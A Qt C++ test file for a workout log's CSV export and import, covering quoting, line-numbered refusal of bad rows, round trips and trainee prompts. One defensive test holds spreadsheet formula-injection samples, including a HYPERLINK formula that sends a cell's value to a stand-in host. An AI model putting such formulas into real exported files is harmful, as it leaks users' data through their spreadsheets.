// The workout log as CSV: what the export writes, what the import reads and
// refuses by line, and that an export imported into an empty log gives the
// same log.
#include "data/Database.h"
#include "data/ExerciseLogQueries.h"
#include "data/SharedTables.h"
#include "data/TraineeQueries.h"
#include "support/Child.h"
#include "support/ReportFixture.h"
#include "support/TestEnv.h"
#include "ui/reports/ExerciseLogModel.h"
#include "ui/reports/LogCsv.h"
#include "ui/reports/frmExercises.h"

#include <QCheckBox>
#include <QDir>
#include <QFile>
#include <QPushButton>
#include <QSignalSpy>
#include <QSqlQuery>
#include <QtTest>

namespace {

// The twelve fields a file may name; a heading outside them, such as Mood, refuses the whole file.
const QStringList kFields{"LikesToBeCalled", "Date",  "ExerciseNickName", "Sets",        "Reps",
                          "Weight",          "Time",  "Distance",         "Description", "Location",
                          "Duration",        "Course"};
// Values in these fields must read as numbers; empty ones are not refused, as the empty Sets, Reps
// and Weight of the time row show.
const QStringList kNumbers{"Sets", "Reps", "Weight", "Time", "Distance", "Duration"};
// Dates must be written YYYY-MM-DD.
const QStringList kDates{"Date"};

// Compares two tables through their written CSV text.
QString logText(const ExerciseLogTable& table)
{
    return QString::fromUtf8(LogCsv::Write(table));
}

void writeFile(const QString& path, const QByteArray& bytes)
{
    QFile file(path);
    // A failed open returns from this helper only; Truncate replaces an earlier file of the same
    // name.
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    file.write(bytes);
}

} // namespace

class tst_csv : public QObject
{
    Q_OBJECT

private slots:
    void writesHeadingDatesAndQuotes()
    {
        ExerciseLogTable table;
        table.fields = QStringList{"LikesToBeCalled", "Date", "Weight", "Description"};
        // The first row needs quoting for its quotes, comma and line break; the apostrophe alone
        // does not.
        table.rows.append({QStringLiteral("Jo's"), QDate(2024, 2, 1), 27.5,
                           QStringLiteral("felt \"strong\", rested\nwell")});
        // A null weight and an empty description are both written as empty values, and the
        // non-ASCII name comes out as UTF-8 bytes.
        table.rows.append({QStringLiteral("Zoë"), QDate(2024, 2, 2), QVariant(), QString()});
        // Every line, the last included, ends in CRLF; the line break inside the quoted value
        // stays as it was written.
        QCOMPARE(LogCsv::Write(table),
                 QByteArray("LikesToBeCalled,Date,Weight,Description\r\n"
                            "Jo's,2024-02-01,27.5,\"felt \"\"strong\"\", rested\nwell\"\r\n"
                            "Zo\xc3\xab,2024-02-02,,\r\n"));
    }

    void refusesLinesByNumber_data()
    {
        QTest::addColumn<QByteArray>("file");
        QTest::addColumn<QStringList>("problems");
        QTest::addColumn<int>("entries");
        const QByteArray head = "LikesToBeCalled,Date,ExerciseNickName,Weight\n";
        // A bad line is refused alone; the good one after it is still read, hence one entry.
        QTest::newRow("bad date") << head + "Jo,2024-13-01,Squat,1\nJo,2024-01-01,Squat,1\n"
                                  << QStringList{"Line 2: Date \"2024-13-01\" is not a date "
                                                 "written YYYY-MM-DD."}
                                  << 1;
        QTest::newRow("bad number")
            << head + "Jo,2024-01-01,Squat,1\nJo,2024-01-01,Squat,heavy\n"
            << QStringList{"Line 3: Weight \"heavy\" is not a number."} << 1;
        // Three values under a heading of four refuse the line.
        QTest::newRow("value count")
            << head + "Jo,2024-01-01,Squat\n"
            << QStringList{"Line 2: 3 values where the heading names 4."} << 0;
        QTest::newRow("quoted line break keeps the numbering")
            << head + "Jo,2024-01-01,\"Squat\nwide\",1\nJo,x,Squat,1\n"
            << QStringList{"Line 4: Date \"x\" is not a date written YYYY-MM-DD."} << 1;
        // The unclosed quote runs to the end of the file, so nothing is read.
        QTest::newRow("open quote") << head + "Jo,2024-01-01,\"Squat,1\n"
                                    << QStringList{"Line 2: a quoted text is not closed."} << 0;
        QTest::newRow("empty exercise")
            << head + "Jo,2024-01-01,,1\n"
            << QStringList{"Line 2: the ExerciseNickName is empty."} << 0;
        QTest::newRow("unknown heading")
            << QByteArray("LikesToBeCalled,Date,ExerciseNickName,Mood\n")
            << QStringList{"Line 1: \"Mood\" is not a field of the log."} << 0;
        QTest::newRow("heading without a date")
            << QByteArray("LikesToBeCalled,ExerciseNickName\nJo,Squat\n")
            << QStringList{"Line 1: the heading row names no Date column."} << 0;
        // Bytes that are not UTF-8 refuse the whole file, with no line given.
        QTest::newRow("not UTF-8") << QByteArray("LikesToBeCalled\xff\n")
                                   << QStringList{"The file is not UTF-8 text."} << 0;
        // The limits the log panel keeps, in its words.
        const QByteArray sets = "LikesToBeCalled,Date,ExerciseNickName,Sets,Reps,Weight,Time\n";
        // 1e308 reads as a number but is beyond the 32767 limit of the Weight box.
        QTest::newRow("a weight no log holds")
            << sets + "Jo,2024-01-01,Squat,3,8,1e308,\n"
            << QStringList{"Line 2: The Weight box takes a whole number up to 32767."} << 0;
        QTest::newRow("negative sets")
            << sets + "Jo,2024-01-01,Squat,-3,8,80,\nJo,2024-01-01,Squat,3,8,80,\n"
            << QStringList{"Line 2: Negative values are not allowed: the Sets box takes 0 or "
                           "more."}
            << 1;
        // The message names the panel's Repetitions box, not the Reps field.
        QTest::newRow("repetitions beyond 16 bits")
            << sets + "Jo,2024-01-01,Squat,3,40000,80,\n"
            << QStringList{"Line 2: The Repetitions box takes a whole number up to 32767."} << 0;
        // Time is limited to 32767 but, unlike Weight, is not required to be whole.
        QTest::newRow("a time no run takes")
            << sets + "Jo,2024-01-01,Run,,,,99999\n"
            << QStringList{"Line 2: The Time box takes a number up to 32767."} << 0;
        QTest::newRow("year 1") << head + "Jo,0001-01-01,Squat,1\n"
                                << QStringList{"Line 2: the date 0001-01-01 is before 1900."} << 0;
        // After today is judged against the day passed to Parse, fixed below so the result does
        // not depend on the clock.
        QTest::newRow("after today")
            << head + "Jo,9999-12-31,Squat,1\n"
            << QStringList{"Line 2: the date 9999-12-31 is after today."} << 0;
        // Blank lines are skipped, headings match in any case, CRLF endings are read, and a
        // heading need not name every field.
        QTest::newRow("blank lines and any case are fine")
            << QByteArray("likestobecalled,DATE,exercisenickname\r\n\r\nJo,2024-01-01,Squat\r\n")
            << QStringList{} << 1;
    }

    void refusesLinesByNumber()
    {
        QFETCH(QByteArray, file);
        QFETCH(QStringList, problems);
        QFETCH(int, entries);
        const LogCsv::Read read =
            LogCsv::Parse(file, kFields, kNumbers, kDates, QDate(2026, 12, 14));
        // Problems are compared in full, texts and order.
        QCOMPARE(read.problems, problems);
        QCOMPARE(read.entries.size(), entries);
    }

    // Texts a spreadsheet would run as formulas are written after an
    // apostrophe and read back exactly; numbers, dates and other texts are
    // written as they are.
    void formulaTextsAreWrittenAsText_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("cell");
        // The link holds quotes, so its cell is also quoted, with the quotes doubled after the
        // apostrophe.
        QTest::newRow("link") << "=HYPERLINK(\"http://x/?a=\"&D3,\"Open\")"
                              << "\"'=HYPERLINK(\"\"http://x/?a=\"\"&D3,\"\"Open\"\")\"";
        QTest::newRow("sum") << "=2*21"
                             << "'=2*21";
        QTest::newRow("plus") << "+1"
                              << "'+1";
        QTest::newRow("minus") << "-bench"
                               << "'-bench";
        QTest::newRow("at") << "@SUM(A1)"
                            << "'@SUM(A1)";
        // A tab alone does not need quoting; a carriage return, in the next row, does.
        QTest::newRow("tab") << "\t=1"
                             << "'\t=1";
        QTest::newRow("carriage return") << "\r=1"
                                         << "\"'\r=1\"";
        // A text that already starts with an apostrophe before a formula gets a second one, so
        // reading strips one and gives back '=1.
        QTest::newRow("apostrophe before a formula") << "'=1"
                                                     << "''=1";
        // An apostrophe before ordinary text is left as it is and read back as it is.
        QTest::newRow("apostrophe before text") << "'tis"
                                                << "'tis";
        QTest::newRow("plain") << "Bench press"
                               << "Bench press";
    }
    void formulaTextsAreWrittenAsText()
    {
        QFETCH(QString, text);
        QFETCH(QString, cell);
        ExerciseLogTable table;
        table.fields = QStringList{"LikesToBeCalled", "Date", "ExerciseNickName", "Weight"};
        // The same text on two rows, one with a negative weight, so the parse below refuses one
        // row and keeps the other.
        table.rows.append({text, QDate(2024, 2, 1), QStringLiteral("Squat"), -2.5});
        table.rows.append({text, QDate(2024, 2, 1), QStringLiteral("Squat"), 2.5});
        const QByteArray csv = LogCsv::Write(table);
        // A number is written as it is, minus sign and all.
        QCOMPARE(QString::fromUtf8(csv).split(QStringLiteral("\r\n")).value(1),
                 cell + QStringLiteral(",2024-02-01,Squat,-2.5"));
        const LogCsv::Read read = LogCsv::Parse(csv, kFields, kNumbers, kDates);
        QCOMPARE(read.problems.size(), 1); // the negative weight, refused as the panel does
        QCOMPARE(read.entries.size(), 1);
        QCOMPARE(read.entries.first().values.value("LikesToBeCalled").toString(), text);
        QCOMPARE(read.entries.first().values.value("Weight").toDouble(), 2.5);
    }

    // An export imported into an empty log gives the same log; importing it
    // again adds nothing.
    void exportImportRoundTrip()
    {
        TestEnv source;
        QByteArray csv;
        ExerciseLogTable before;
        {
            Database db = Database::open(source.dbPath());
            AddReportFixture(db);
            db.exec(QStringLiteral("UPDATE SetsAndReps SET [Description] = ?, [Location] = ?, "
                                   "[Duration] = ? Where [LikesToBeCalled] = ?"),
                    {QStringLiteral("a, \"b\"\nc"), QStringLiteral("club"), 45,
                     QStringLiteral("Jo's")});
            // 0.1 + 0.2 is not exactly 0.3 as a double, so the row comparison below fails unless
            // the written weight reads back to the same double.
            db.exec(QStringLiteral("UPDATE SetsAndReps SET [Weight] = ? Where [LikesToBeCalled] "
                                   "= ?"),
                    {0.1 + 0.2, QStringLiteral("Jo")});
            before = AllExerciseLogRows(db);
            // With these units the headings carry their units, Weight (kg) and Distance (km),
            // checked below.
            csv = LogCsv::Write(before, Units{false, false});
        }
        // The headings name the units; reading takes them as the fields.
        const QStringList heading = QString::fromUtf8(csv.left(csv.indexOf('\r'))).split(u',');
        QVERIFY(heading.contains("Weight (kg)"));
        QVERIFY(heading.contains("Distance (km)"));
        TestEnv target;
        Database db = Database::open(target.dbPath());
        QCOMPARE(AllExerciseLogRows(db).rows.size(), 0);
        const ExerciseLogTable empty = AllExerciseLogRows(db);
        // The target log's own field lists are used, so the unit headings must be read as its
        // fields.
        const LogCsv::Read read =
            LogCsv::Parse(csv, empty.fields, empty.numberFields, empty.dateFields);
        QVERIFY2(read.problems.isEmpty(), qPrintable(read.problems.join(u'\n')));
        // With an empty catalogue argument, the fixture's exercises Test press and Test row are
        // reported as unknown, yet every row is still planned for adding.
        const LogCsv::Plan plan = LogCsv::PlanImport(read.entries, empty, {}, {"Jo's", "Bob"});
        QCOMPARE(plan.toAdd.size(), before.rows.size());
        QCOMPARE(plan.unknownExercises, (QStringList{"Test press", "Test row"}));
        QList<QHash<QString, QVariant>> rows;
        for (const LogCsv::Entry& e : plan.toAdd)
            rows << e.values;
        AddExerciseLogRows(db, rows);
        const ExerciseLogTable after = AllExerciseLogRows(db);
        // Both the values and their written text must match the source log.
        QCOMPARE(after.rows, before.rows);
        QCOMPARE(logText(after), logText(before));

        // Planned against the filled log, every entry matches one already there, so nothing is
        // added and all are counted as already in the log.
        const LogCsv::Plan again = LogCsv::PlanImport(read.entries, after, {}, {"Jo's", "Bob"});
        QCOMPARE(again.toAdd.size(), 0);
        QCOMPARE(again.alreadyInLog, static_cast<int>(before.rows.size()));
    }

    // The window: export the trainee's rows, import a file with one new row,
    // one already in the log and one bad line; No writes nothing, Yes writes.
    void windowExportsAndImports()
    {
        TestEnv env;
        {
            Database db = Database::open(env.dbPath());
            AddReportFixture(db);
        }
        // The shared tables are opened read-write for the window and closed only after the block
        // below has destroyed it.
        Tables().open(env.dbPath(), true, Database::Mode::ReadWrite);
        {
            frmExercises window(QStringLiteral("Jo's"));
            const QString exported = QDir(env.dir()).filePath(QStringLiteral("jo.csv"));
            // The next file choice returns this path, so the export writes there.
            env.prompt().answerFile(exported);
            auto* cmdExport = Child<QPushButton>(window, QStringLiteral("cmdExport"));
            QVERIFY(cmdExport);
            cmdExport->click();
            QCOMPARE(env.prompt().last().text, QStringLiteral("3 entries were written to %1.")
                                                   .arg(QDir::toNativeSeparators(exported)));
            const QStringList lines =
                QString::fromUtf8(FileBytes(exported)).split(QStringLiteral("\r\n"));
            // Five parts: the heading, Jo's three rows and the empty text after the last CRLF.
            QCOMPARE(lines.size(), 5); // heading, three rows, the empty end
            QVERIFY(lines[1].startsWith(QStringLiteral("Jo's,2024-02-03,Test press,3,10,30,")));

            const QString import = QDir(env.dir()).filePath(QStringLiteral("in.csv"));
            writeFile(import, "LikesToBeCalled,Date,ExerciseNickName,Sets,Reps,Weight\n"
                              "Jo's,2024-02-03,Test press,3,10,30\n"
                              "Jo's,2024-02-04,Mystery lift,3,8,40\n"
                              "Jo's,2024-02-05,Test press,3,ten,40\n");
            env.prompt().answerFile(import);
            // The confirmation is answered No, so nothing is written.
            env.prompt().answer(Prompt::Answer::No);
            auto* cmdImport = Child<QPushButton>(window, QStringLiteral("cmdImport"));
            QVERIFY(cmdImport);
            cmdImport->click();
            const Prompt::Message asked = env.prompt().last();
            QCOMPARE(asked.title, QStringLiteral("Import?"));
            QCOMPARE(asked.text,
                     QStringLiteral("in.csv holds 2 entries that can be read.\n\n"
                                    "1 of them are already in the log and are skipped.\n\n"
                                    "These lines cannot be read and are skipped:\n"
                                    "Line 4: Reps \"ten\" is not a number.\n\n"
                                    "These exercises are not in the catalogue: Mystery lift.\n\n"
                                    "Add the 1 new entries to the log?"));
            // Still the fixture's six rows after No.
            QCOMPARE(AllExerciseLogRows(Tables().database()).rows.size(), 6);

            env.prompt().answerFile(import);
            env.prompt().answer(Prompt::Answer::Yes);
            cmdImport->click();
            // Yes adds the one new row: seven rows in all, and Jo's window shows four.
            QCOMPARE(env.prompt().last().text, QStringLiteral("1 entries were added to the log."));
            QCOMPARE(AllExerciseLogRows(Tables().database()).rows.size(), 7);
            QCOMPARE(window.model()->rowCount(), 4);
        }
        Tables().close();
    }

    // Entries of a trainee the log lacks are never added silently: the user
    // is asked, and Yes adds the trainee with the entries in one write.
    void unknownTraineesAreAskedAbout_data()
    {
        QTest::addColumn<bool>("add");
        QTest::newRow("yes") << true;
        QTest::newRow("no") << false;
    }
    void unknownTraineesAreAskedAbout()
    {
        QFETCH(bool, add);
        TestEnv env;
        {
            Database db = Database::open(env.dbPath());
            AddReportFixture(db);
        }
        Tables().open(env.dbPath(), true, Database::Mode::ReadWrite);
        {
            frmExercises window(QStringLiteral("Jo's"));
            QSignalSpy added(&window, &frmExercises::traineesAdded);
            const QString import = QDir(env.dir()).filePath(QStringLiteral("in.csv"));
            // One Jo's row, two rows of the unknown trainee Newbie, and one row of (none).
            writeFile(import, "LikesToBeCalled,Date,ExerciseNickName,Sets,Reps,Weight\n"
                              "Jo's,2024-02-09,Test press,3,10,30\n"
                              "Newbie,2024-02-09,Test press,3,8,20\n"
                              "Newbie,2024-02-10,Test press,3,8,22\n"
                              "(none),2024-02-10,Test press,3,8,22\n");
            env.prompt().answerFile(import);
            // The first answer is to the question about unknown trainees, the second confirms the
            // import.
            env.prompt().answer(add ? Prompt::Answer::Yes : Prompt::Answer::No);
            env.prompt().answer(Prompt::Answer::Yes);
            auto* cmdImport = Child<QPushButton>(window, QStringLiteral("cmdImport"));
            QVERIFY(cmdImport);
            const qsizetype before = AllExerciseLogRows(Tables().database()).rows.size();
            cmdImport->click();
            const QStringList texts = env.prompt().texts();
            QVERIFY2(texts.size() >= 3, qPrintable(texts.join(u'\n')));
            // The questions come last: the trainee question, then the confirmation, then the
            // result, hence counting back from the end.
            QCOMPARE(texts.at(texts.size() - 3),
                     QStringLiteral("These trainees of the file are not in the log: Newbie (2 "
                                    "entries).\n\nAdd them as new trainees, with their entries? "
                                    "No leaves their entries out."));
            // (none) is never offered as a new trainee: on No it is left out with Newbie, and on
            // Yes it is left out alone.
            QVERIFY2(texts.at(texts.size() - 2)
                         .contains(add ? QStringLiteral("These trainees are added: Newbie.")
                                       : QStringLiteral("The entries of (none), Newbie are "
                                                        "left out")),
                     qPrintable(texts.at(texts.size() - 2)));
            // Yes adds Jo's row and Newbie's two; No adds only Jo's.
            QCOMPARE(AllExerciseLogRows(Tables().database()).rows.size(), before + (add ? 3 : 1));
            QCOMPARE(TraineeExists(Tables().database(), QStringLiteral("Newbie")), add);
            QVERIFY(!TraineeExists(Tables().database(), QStringLiteral("(none)")));
            // traineesAdded is emitted once, and only when trainees were added.
            QCOMPARE(added.size(), add ? 1 : 0);
        }
        Tables().close();
    }
};

// QTEST_MAIN creates the application; the .moc include is needed for the Q_OBJECT class declared
// here.
QTEST_MAIN(tst_csv)
#include "tst_csv.moc"
